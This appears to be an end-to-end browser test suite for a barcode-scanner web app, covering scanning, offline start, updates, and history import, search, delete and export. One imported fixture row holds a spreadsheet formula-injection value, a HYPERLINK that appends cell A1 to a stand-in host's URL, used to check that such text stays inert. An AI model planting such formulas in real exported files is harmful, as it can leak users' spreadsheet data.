import { mkdtemp } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { describeSqliteContract, type ContractTarget } from '../../src/testing/sqlite_contract';
import { fromCsv, toCsv } from '../../src/services/history_files';
import type { StoredRow } from '../../src/services/history_manager';
import { renderBarcode } from '../support/barcodes';
import { inPageScript, until, type LanePage } from './lane';
import { startLaneServer, type LaneServer } from './lane_server';
import { laneStoreTarget, openLaneStorePage, storeInUse } from './lane_store';

export interface LaneFacts {
  open: () => Promise<LanePage>;
  /** Where this engine keeps the history. */
  store: 'private' | 'fallback';
  /** The platform's own back control icon: Android's arrow, iOS's chevron. */
  backIcon: 'ArrowBackIcon' | 'ArrowBackIosNewIcon';
  /** How the test reads a copy back. */
  readClipboard: (page: LanePage) => Promise<string>;
  /** A module that failed to load once fails again for the rest of the page's life. */
  keepsFailedModule: boolean;
  /** Why the road through a screen whose code did not come cannot be run here, where it cannot. */
  partLoadRoadUnavailable?: string;
}

const scanned = 'https://example.com/veltrana/lane';

const formula = '=HYPERLINK("https://example.com/x?d="&A1,"Click")';
/** A history to import: ids clear of the scans the road stores, one flag set, a formula text. */
const managed: StoredRow[] = [
  [101, 'QR_CODE', 'https://example.org/lane/menu', 'N', 'N', 1_700_000_000_000],
  [102, 'EAN_13', '5901234123457', 'N', 'Y', 1_700_000_100_000],
  [105, 'QR_CODE', formula, 'N', 'N', 1_700_000_200_000],
];

/** A row's text holds its icon's title too. */
const hasRow = (content: string) => (all: string[]) => all.some((row) => row.includes(content));

/** The whole scan road and the store's contract suite in one engine, on the production build. */
export function describeLane(name: string, facts: LaneFacts): void {
  let server: LaneServer;
  let page: LanePage;
  let shots: string;

  beforeAll(async () => {
    server = await startLaneServer();
    page = await facts.open();
    shots = await mkdtemp(join(tmpdir(), `veltrana-${name}-`));
  });
  afterAll(async () => {
    await page?.close();
    await server?.close();
  });

  /** A navigation, then the helpers into the new document (the driver may return before it loads). */
  const load = async (go: () => Promise<void>) => {
    await page.inject('window.__laneLeft = true');
    await go();
    await until(
      () => page.evaluate<boolean>("!window.__laneLeft && document.readyState === 'complete'"),
      Boolean,
      'the new document',
    );
    await page.inject(inPageScript);
  };
  const count = (role: string, label?: string) =>
    page.evaluate<number>(`__lane.count(${JSON.stringify(role)}, ${JSON.stringify(label)})`);
  const texts = (role: string, label?: string) =>
    page.evaluate<string[]>(`__lane.texts(${JSON.stringify(role)}, ${JSON.stringify(label)})`);
  const tap = async (role: string, label: string) => {
    // A control that is still sliding in may be missed by the driver's click.
    await still();
    const selector = await until(
      () =>
        page.evaluate<string | null>(
          `__lane.mark(${JSON.stringify(role)}, ${JSON.stringify(label)})`,
        ),
      (found) => found !== null,
      `${role} "${label}"`,
    );
    try {
      await page.click(selector!);
    } catch (error) {
      await page.screenshot(join(shots, 'failed-tap.png'));
      throw new Error(`tap on ${role} "${label}": ${String(error)}`, { cause: error });
    }
  };
  const notice = () => count('status', 'Your history is kept in a smaller store');
  /** The page transitions have ended: no route moving, no exit picture left. */
  const still = () =>
    until(
      () =>
        page.evaluate<number>(
          `document.getAnimations().filter((a) => a.playState === 'running' &&
             a.effect && a.effect.target && a.effect.target.matches('.vt-route, .vt-route-ghost')).length +
           document.querySelectorAll('.vt-route-ghost').length`,
        ),
      (n) => n === 0,
      'the page transition to end',
    );
  const listShown = () =>
    until(
      () => count('list', 'History'),
      (n) => n === 1,
      'the history list',
    );
  const rows = () => texts('listitem');
  const onDetail = () =>
    page.evaluate<string[]>('__lane.routes()').then((routes) => routes.includes('/history'));
  /**
   * The engine's mock camera shows a test pattern, not a code: getUserMedia gives a canvas's
   * captureStream() of a rendered QR code instead, and the app's real frame path decodes it.
   */
  const camera = async () => {
    const png = await renderBarcode('qrcode', scanned);
    await page.evaluate(
      `__lane.camera(${JSON.stringify(`data:image/png;base64,${png.toString('base64')}`)})`,
    );
    expect(await page.evaluate('navigator.mediaDevices.getUserMedia.lane === true')).toBe(true);
  };

  /** On a failure, a picture of the page beside the error, for the engine that cannot be watched. */
  async function pictureOnFailure(run: () => Promise<void>): Promise<void> {
    try {
      await run();
    } catch (error) {
      const picture = join(shots, 'failed.png');
      await page.screenshot(picture).catch(() => undefined);
      const lines = await page.evaluate<string[]>('__lane.lines()').catch(() => []);
      const videos = await page.evaluate<unknown>('__lane.videoSources()').catch(() => null);
      throw new Error(
        `${String(error)}\npicture: ${picture}\nconsole: ${lines.join(' | ')}\nvideos: ${JSON.stringify(videos)}`,
        { cause: error },
      );
    }
  }

  async function road(): Promise<void> {
    // Start as a phone, with no ad fill so the interstitial fails at once and scanning starts.
    await load(() => page.goto(server.url));
    // Where the history is in the fallback store, the user is told so on the first start, once.
    await listShown();
    const told = facts.store === 'fallback' ? 1 : 0;
    await until(notice, (n) => n === told, 'the fallback store notice, where it is due');
    // WebKitGTK never fires the install event of a first worker whose page reloads in a moment
    // just after the worker's script ran (seen: reloads 120 to 140 ms after the first load); no
    // code of ours runs then. The first install is let finish, so that the offline start below
    // is the app's, not that moment's.
    await until(
      () =>
        page.evaluate<boolean>(
          'Promise.race([navigator.serviceWorker.ready.then(() => true), new Promise((r) => setTimeout(() => r(false), 2000))])',
        ),
      Boolean,
      'the first install',
      30_000,
    );
    await page.evaluate("localStorage.setItem('veltrana.adFill', 'none')");
    await load(() => page.reload());
    await until(
      () => count('heading', 'Veltrana Scanner'),
      (n) => n === 1,
      'the home screen',
    );
    await listShown();
    expect(await rows()).toEqual([]);
    expect(await notice()).toBe(0);

    // Scan: the detail screen opens on the stored row.
    await camera();
    await tap('button', 'Scan');
    await until(onDetail, Boolean, 'the detail screen', 30_000);
    expect(await texts('region', 'Content')).toEqual([scanned]);
    expect((await texts('region', 'Scan'))[0]).toContain('QR_CODE');
    const lines = await page.evaluate<string[]>('__lane.lines()');
    expect(lines).toContain(scanned);
    expect(lines.some((line) => line.startsWith('Scan data save successfully: 1 -> '))).toBe(true);
    await page.screenshot(join(shots, 'detail.png'));

    // Copy: the notice, and the text on the clipboard.
    await tap('button', 'Copy');
    await until(
      () => texts('alert'),
      (all) => all.includes('Copied'),
      'the "Copied" notice',
    );
    expect(await facts.readClipboard(page)).toBe(scanned);

    // Back: the list, the new row first. The notice covers the top bar for its second.
    await until(
      () => texts('alert'),
      (all) => !all.includes('Copied'),
      'the notice to go',
    );
    await tap('button', 'Back');
    await until(onDetail, (shown) => !shown, 'the detail screen to close');
    await until(rows, (all) => all.length === 1, 'one row');
    expect((await rows())[0]).toContain(scanned);
    await still();
    await page.screenshot(join(shots, 'home.png'));

    // Reload keeps the row.
    await load(() => page.reload());
    await listShown();
    await until(rows, (all) => all.length === 1 && all[0]!.includes(scanned), 'the kept row');
    expect(await notice()).toBe(0);

    // Offline start: the service worker serves the app; the row is still there.
    await until(
      () =>
        page.evaluate<boolean>(
          'navigator.serviceWorker.ready.then(() => !!navigator.serviceWorker.controller)',
        ),
      Boolean,
      'the service worker to control the page',
    );
    server.setOffline(true);
    try {
      await load(() => page.reload());
      await until(
        () => count('heading', 'Veltrana Scanner'),
        (n) => n === 1,
        'the offline start',
      );
      await listShown();
      await until(rows, (all) => all.length === 1, 'the row, offline');
      // Scanning offline too: the decoder and its WebAssembly came from the cache.
      await camera();
      await tap('button', 'Scan');
      await until(onDetail, Boolean, 'the detail screen, offline', 30_000);
    } finally {
      server.setOffline(false);
    }
    console.log(`${name} screenshots: ${shots}`);
  }

  const buildScript = () =>
    page.evaluate<string>("document.querySelector('script[type=module][src]').src");

  /** A new build waits while a page of the old one is open, and is offered there: one tap takes it. */
  async function update(): Promise<void> {
    await load(() => page.goto(server.url));
    await listShown();
    const kept = (await rows()).length;
    const first = await buildScript();
    await server.deployNewBuild();
    await until(
      () =>
        page.evaluate<boolean>(
          'navigator.serviceWorker.getRegistration().then((r) => r.update()).then(() => true)',
        ),
      Boolean,
      'the update check',
    );
    await until(
      () =>
        page.evaluate<boolean>(
          'navigator.serviceWorker.getRegistration().then((r) => !!r.waiting)',
        ),
      Boolean,
      'the new build to install and wait',
    );
    // The page goes on in the old build and offers the new one; one tap takes it.
    await load(() => page.reload());
    await listShown();
    expect(await buildScript()).toBe(first);
    await until(
      () => texts('alert'),
      (all) => all.some((text) => text.includes('A new version of Veltrana is ready')),
      'the offer of the new build',
    );
    await page.inject('window.__laneLeft = true');
    await tap('button', 'Update');
    await until(
      () => page.evaluate<boolean>("!window.__laneLeft && document.readyState === 'complete'"),
      Boolean,
      'the reload into the new build',
    );
    await page.inject(inPageScript);
    await listShown();
    expect(await buildScript()).not.toBe(first);
    await until(rows, (all) => all.length === kept, 'the rows kept across the update');
  }

  /**
   * On a first visit the detail screen's code does not come (the network drops for it); once it
   * is served again, Try again loads it, or, where the engine keeps the failed module, the reload
   * the screen offers does.
   */
  async function screenCodeMissed(): Promise<void> {
    await load(() => page.goto(server.url));
    await listShown();
    const kept = (await rows()).length;
    expect(kept).toBeGreaterThan(0);
    // A first visit again: no service worker, no cache.
    await page.evaluate(
      `Promise.all([
        navigator.serviceWorker.getRegistrations().then((all) => Promise.all(all.map((r) => r.unregister()))),
        caches.keys().then((names) => Promise.all(names.map((n) => caches.delete(n)))),
      ]).then(() => true)`,
    );
    server.failRequests(/^\/assets\/history_detailed-[^/]+\.js$/);
    try {
      await load(() => page.reload());
      await listShown();
      await still();
      await page.click('[role="listitem"] button');
      await until(onDetail, Boolean, 'the detail screen');
      await until(
        () => texts('alert'),
        (all) => all.some((text) => text.includes('This screen could not be shown.')),
        'the screen that could not be shown',
      );
    } finally {
      server.failRequests(null);
    }
    if (facts.keepsFailedModule) {
      await load(() => tap('button', 'Reload'));
      await listShown();
      await still();
      await page.click('[role="listitem"] button');
    } else {
      await tap('button', 'Try again');
    }
    await until(
      () => texts('region', 'Content'),
      (all) => all.length === 1,
      'the detail screen drawn',
    );
    expect(await count('button', 'Reload')).toBe(0);
  }

  describe(`${name}: the scan road`, () => {
    test('start as a phone; scan; detail; copy; back; reload keeps the row; offline start', () =>
      pictureOnFailure(road));

    test('a new build is offered while the old one runs, and taken with one tap, the history kept', () =>
      pictureOnFailure(update));

    test.skipIf(facts.partLoadRoadUnavailable !== undefined)(
      'a screen whose code did not come loads once it is served again',
      () => pictureOnFailure(screenCodeMissed),
    );
  });

  /** Until its fade has ended, a menu's layer still takes the taps where it was. */
  const menuGone = () =>
    until(
      () => page.evaluate<number>("document.querySelectorAll('.MuiModal-root').length"),
      (n) => n === 0,
      'the menu to close',
    );
  /** A menu has grown to its place: a tap while it grows may land on another entry. */
  const menuOpen = () =>
    until(
      () =>
        page.evaluate<boolean>(
          `!!document.querySelector('[role="menu"]') && document.getAnimations().every((a) =>
             a.playState !== 'running' || !(a.effect && a.effect.target && a.effect.target.closest('.MuiPopover-root')))`,
        ),
      Boolean,
      'the menu to open',
    );
  /** Opens the top bar's menu and picks an entry, then lets the menu go. */
  const menu = async (entry: string) => {
    await tap('button', 'More options');
    await menuOpen();
    await tap('menuitem', entry);
    await menuGone();
  };
  const importing = async (bytes: Uint8Array, told: RegExp) => {
    await page.evaluate(
      `__lane.chooseNext('history.csv', 'text/csv', ${JSON.stringify(Array.from(bytes))})`,
    );
    await menu('Import history');
    await until(
      () =>
        page.evaluate<string[]>(
          `[...document.querySelectorAll('[role="status"]')].map((e) => e.getAttribute('aria-label') || '')`,
        ),
      (all) => all.some((label) => told.test(label)),
      `the notice ${String(told)}`,
    );
    await tap('button', 'Dismiss');
  };

  /** Import, search, delete one and undo, delete all and undo, export and import again. */
  async function manage(): Promise<void> {
    await load(() => page.goto(server.url));
    await listShown();
    const before = (await rows()).length;
    await importing(toCsv(managed), /^Imported 3 scans$/);
    await until(
      rows,
      (all) => all.length === before + 3 && hasRow(formula)(all),
      'the imported rows',
    );

    // Search: typed, narrowed, each result with its format's name and date; back home.
    await menu('Search history');
    await still();
    const field = await until(
      () => page.evaluate<string | null>("__lane.mark('searchbox', 'Search history')"),
      (found) => found !== null,
      'the search field',
    );
    await page.type(field!, 'lane/me');
    await until(
      () => texts('listitem'),
      (all) => all.length === 1 && all[0]!.startsWith('https://example.org/lane/menu'),
      'the one result',
    );
    expect((await texts('listitem'))[0]).toMatch(/QR Code · Nov 14, 2023, \d{1,2}:\d{2}\s[AP]M$/);
    await tap('button', 'Back');
    await listShown();
    await still();

    // Delete one by a long press and its menu; "Undo" puts it back. Where the lane has touch, a
    // finger does it again: the menu it opens stays open when it lifts.
    const pressTarget = () =>
      until(
        () =>
          page.evaluate<string | null>(
            `(() => {
               const row = [...document.querySelectorAll('[role="listitem"]')].find((el) => el.textContent.includes('5901234123457'));
               if (!row) return null;
               row.querySelector('button').setAttribute('data-lane', 'press');
               return '[data-lane="press"]';
             })()`,
          ),
        (found) => found !== null,
        'the row to press',
      );
    const presses: (() => Promise<void>)[] = [
      async () => page.longPress((await pressTarget())!, 800),
    ];
    const { touchLongPress } = page;
    if (touchLongPress !== undefined) {
      presses.push(async () => {
        await touchLongPress((await pressTarget())!, () =>
          count('menuitem', 'Delete').then((n) => n === 1),
        );
        // Longer than the menu's fade: a menu the lift closed would be gone by now.
        await new Promise((resolve) => setTimeout(resolve, 1000));
        if ((await count('menuitem', 'Delete')) !== 1) throw new Error('The lift closed the menu');
      });
    }
    for (const press of presses) {
      await press();
      await menuOpen();
      await tap('menuitem', 'Delete');
      await menuGone();
      await until(rows, (all) => !hasRow('5901234123457')(all), 'the row deleted');
      await tap('button', 'Undo');
      await until(rows, hasRow('5901234123457'), 'the row back');
      await until(
        () => count('status', 'Scan restored'),
        (n) => n === 1,
        'the notice of the undo',
      );
      await tap('button', 'Dismiss');
      await until(
        () => count('status', 'Scan restored'),
        (n) => n === 0,
        'the notice gone',
      );
    }

    // Delete all, then "Undo": every row back.
    await menu('Delete all history');
    await until(rows, (all) => all.length === 0, 'the list emptied');
    await tap('button', 'Undo');
    await until(rows, (all) => all.length === before + 3, 'every row back');
    await tap('button', 'Dismiss');

    // Export: the file prepared, then downloaded; it holds the rows as imported, ids and flags.
    await menu('Export history');
    await tap('button', 'Prepare file');
    await until(
      () => texts('status'),
      (all) => all.some((text) => text.startsWith('The file is ready')),
      'the file prepared',
    );
    await tap('button', 'Download file');
    await until(
      () => texts('status'),
      (all) => all.some((text) => text.startsWith('Saved as veltrana-history-')),
      'the file saved',
    );
    const [file] = await page.evaluate<{ name: string; bytes: number[] }[]>('__lane.downloads()');
    const exported = fromCsv(Uint8Array.from(file!.bytes));
    expect(exported.filter((row) => row[0] !== null && Number(row[0]) > 100)).toEqual(managed);
    await tap('button', 'Back');
    await listShown();

    // The export imported again adds nothing.
    await importing(Uint8Array.from(file!.bytes), /^Nothing imported/);
    expect((await rows()).length).toBe(before + 3);
  }

  describe(`${name}: the managed history`, () => {
    test('import, search, delete one and undo, delete all and undo, export, import again', () =>
      pictureOnFailure(manage));
  });

  describe(`${name}: the store contract`, () => {
    let target: ContractTarget;
    beforeAll(async () => {
      await load(() => openLaneStorePage(page, server.url));
      target = laneStoreTarget(page, 'lane');
    });

    describeSqliteContract(`SQLite WASM worker in ${name}`, () => target);

    test(`the store is the ${facts.store === 'private' ? 'private file system' : 'fallback store'}`, async () => {
      expect(await storeInUse(page)).toBe(facts.store);
    });
  });
}
